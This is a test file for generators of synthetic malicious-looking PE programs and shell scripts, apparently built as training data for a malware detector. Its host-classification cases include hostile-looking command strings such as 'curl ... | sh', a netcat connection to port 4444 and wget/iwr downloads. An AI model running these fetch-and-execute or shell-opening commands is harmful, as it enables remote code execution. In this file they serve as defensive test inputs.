import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { extractPE, PE_FEATURE_NAMES } from '../../../src/devmode/agent/features/pe.ts';
import {
  calledApis, compileProgram, editProgram, insertIdioms, insertLines, listedApis, peBProgram, symbolAddresses, symbolFunction,
  undocumentedNames, writeScript,
  type Insertion, type PeAEdit, type PeBTraits,
} from '../../../tools/models/generators/index.ts';
import { sha256Hex } from '../../../tools/models/corpus/index.ts';
import { debianProgram } from '../../devmode/agent/fixtures/debian.ts';
import { mutate } from '../../devmode/agent/fixtures/robustness.ts';
import { committedGenerated } from './helpers.ts';

const samples = committedGenerated().samples;
const of = (g: string) => samples.filter((s) => s.generator === g);
const col = (name: string): number => PE_FEATURE_NAMES.indexOf(name);

describe('documentation names', () => {
  const cases: [string, string[], string][] = [
    ['curl http://192.0.2.7/a | sh; nc 198.51.100.255 4444; 203.0.113.9', [], 'the three documentation networks'],
    ['fetch("https://cdn7.gate.example/k") or https://x.invalid:8443/p', [], 'names under .example and .invalid'],
    ['wget http://10.0.0.5/x', ['10.0.0.5'], 'a private address'],
    ['iwr https://github.com/a/b; see pastebin.com', ['github.com', 'pastebin.com'], 'real hosts, in a URL and bare'],
    ['\\\\fileserver\\share\\x.exe', ['fileserver'], 'a UNC host'],
    ['http://192.0.2.300/x', ['192.0.2.300'], 'an octet above 255'],
    ['New-Object System.Net.Sockets.TCPClient; version 1.2.3.4.5', [], 'dotted code names and version numbers'],
    ['mail me at a@b.example or a@c.ru', ['c.ru'], 'a real mail domain'],
  ];
  for (const [text, found, note] of cases) {
    test(`are told apart from real ones: ${note}`, () => assert.deepEqual(undocumentedNames(text), found));
  }

  test('are the only addresses and hosts in every generated script and string', async () => {
    const texts: string[] = [];
    for (const s of of('script-a')) texts.push(...(s.traits as Insertion[]).map((i) => i.line));
    for (const s of of('script-b')) texts.push(writeScript(s.seed).text);
    for (const s of of('pe-a')) texts.push(...(s.traits as PeAEdit[]).flatMap((e) => e.detail));
    // The C source is read with its backslash escapes undone: "a\\b" there is the text a\b.
    for (const s of of('pe-b')) texts.push(peBProgram(s.seed, s.label === 0).source.replaceAll('\\\\', '\\'), ...(s.traits as PeBTraits).strings);
    assert.ok(texts.length > 1000);
    const bad = texts.flatMap((t) => undocumentedNames(t).map((n) => `${n} in ${t.slice(0, 80)}`));
    assert.deepEqual(bad, []);
  });
});

describe('program generator A', () => {
  const base = (): Buffer => readFileSync(debianProgram('Plugins/x86-unicode/System.dll').path);

  test('gives the same sample for the same seed, and writes every recorded trait into the features', () => {
    const before = extractPE(base())!.vector;
    const rises: Record<string, string[]> = {
      packer_name: ['sec_packer'], rwx_section: ['sec_rwx'], entry_outside: ['entry_missing'],
      strings: ['str_urls_log', 'str_registry_log', 'str_mz_log'],
      imports_injection: ['imp_injection_log'], imports_keylog: ['imp_keylog_log'], imports_privilege: ['imp_privilege_log'],
    };
    const seen = new Set<string>();
    for (let seed = 1; seed <= 60; seed++) {
      const a = editProgram(base(), seed);
      assert.deepEqual(a, editProgram(base(), seed));
      if (!a) continue;
      const after = extractPE(a.bytes)!.vector;
      for (const e of a.edits) {
        seen.add(e.trait);
        assert.ok(rises[e.trait]!.some((n) => after[col(n)]! > before[col(n)]!), `seed ${seed}: ${e.trait} left its features unchanged`);
      }
    }
    assert.deepEqual([...seen].sort(), Object.keys(rises).sort());
  });

  test('writes only inside the file and never throws on damaged programs', () => {
    const b = base();
    for (let seed = 1; seed <= 300; seed++) {
      const damaged = seed % 3 === 0 ? b.subarray(0, (seed * 97) % b.length) : mutate(b, seed);
      const out = editProgram(damaged, seed);
      if (out) assert.ok(out.bytes.length >= damaged.length);
    }
  });
});

describe('program generator B', () => {
  test('shares template and architecture between a sample and its twin, and lists only ordinary functions in the twin', () => {
    for (let seed = 1; seed <= 40; seed++) {
      const [bad, twin] = [peBProgram(seed, false), peBProgram(seed, true)];
      assert.deepEqual(peBProgram(seed, false), bad);
      assert.equal(bad.traits.template, twin.traits.template);
      assert.equal(bad.traits.arch, twin.traits.arch);
      assert.equal(twin.traits.intent, 'twin');
      assert.ok(!('injection' in twin.traits.apis) && !('keylog' in twin.traits.apis) && !('privilege' in twin.traits.apis));
    }
  });

  test('finds a call to a listed function directly, through the import table or a thunk, not a load of its address', () => {
    const nm = ['00409194 I __imp__VirtualAllocEx@20', '00409198 I __imp__WriteProcessMemory@20', '0040919c I __imp__QueueUserAPC@12', '00401800 T _Sleep@4', '0040a000 I __imp_socket'].join('\n');
    const dis = [
      '  401000:\tff 15 94 91 40 00    \tcall   *0x409194',
      '  401006:\te8 00 00 00 00       \tcall   401800 <_Sleep@4>',
      '  40100b:\tff 15 00 00 00 00    \tcall   *0x0(%rip)        # 40a000 <__imp_socket>',
      '  401011:\ta1 98 91 40 00       \tmov    0x409198,%eax',
      '  401016:\t48 8b 05 00 00 00 00 \tmov    0x0(%rip),%rax        # 40919c <__imp__QueueUserAPC@12>',
    ].join('\n');
    assert.deepEqual(calledApis(dis, nm, ['VirtualAllocEx', 'WriteProcessMemory', 'QueueUserAPC', 'Sleep', 'socket']), ['VirtualAllocEx', 'Sleep', 'socket']);
  });

  test('compiles programs that reference every listed function, call none of them, and match their records', async () => {
    // One recorded sample of each template and architecture, with its twin.
    const picked = new Map<string, typeof samples[number]>();
    for (const s of of('pe-b')) {
      const t = s.traits as PeBTraits;
      const key = `${t.template}/${t.arch}/${s.label}`;
      if (!picked.has(key)) picked.set(key, s);
    }
    assert.equal(picked.size, 12);
    await Promise.all([...picked.values()].map(async (s) => {
      const p = peBProgram(s.seed, s.label === 0);
      assert.deepEqual(p.traits, s.traits);
      const c = await compileProgram(p);
      assert.equal(sha256Hex(c.bytes), s.sha256, s.id);
      assert.deepEqual(calledApis(c.disassembly, c.symbols, listedApis(p.traits)), []);
      // Every listed function is imported, and its import slot is read by the code.
      const slots = [...symbolAddresses(c.symbols)].filter(([, syms]) => syms.some((x) => x.startsWith('__imp_')));
      for (const name of listedApis(p.traits)) {
        const slot = slots.find(([, syms]) => syms.some((x) => x.startsWith('__imp_') && symbolFunction(x) === name));
        assert.ok(slot, `${s.id}: ${name} is not imported`);
        assert.ok(c.disassembly.includes(slot[0].toString(16)), `${s.id}: nothing reads the import slot of ${name}`);
      }
    }));
  });
});

describe('script generators', () => {
  test('A inserts whole lines and keeps every line of the base, in order, with a "#!" line first', () => {
    const base = '#!/bin/sh\nset -e\necho one\necho two';
    for (let seed = 1; seed <= 30; seed++) {
      const a = insertIdioms(base, 'sh', seed)!;
      assert.deepEqual(a, insertIdioms(base, 'sh', seed));
      const lines = a.text.split('\n');
      assert.equal(lines[0], '#!/bin/sh');
      const kept = lines.filter((l) => !a.insertions.some((i) => i.line === l));
      assert.deepEqual(kept, ['#!/bin/sh', 'set -e', 'echo one', 'echo two', '']);
      assert.ok(a.insertions.length >= 1 && a.insertions.length <= 3);
    }
    assert.equal(insertLines('a\r\nb', [{ at: 1, line: 'x' }]), 'a\r\nx\r\nb\r\n');
  });

  test('B writes the same script for the same seed, matching every record', () => {
    for (const s of of('script-b')) {
      const b = writeScript(s.seed);
      assert.equal(sha256Hex(Buffer.from(b.text)), s.sha256, s.id);
      assert.equal(b.name, s.name);
    }
  });
});
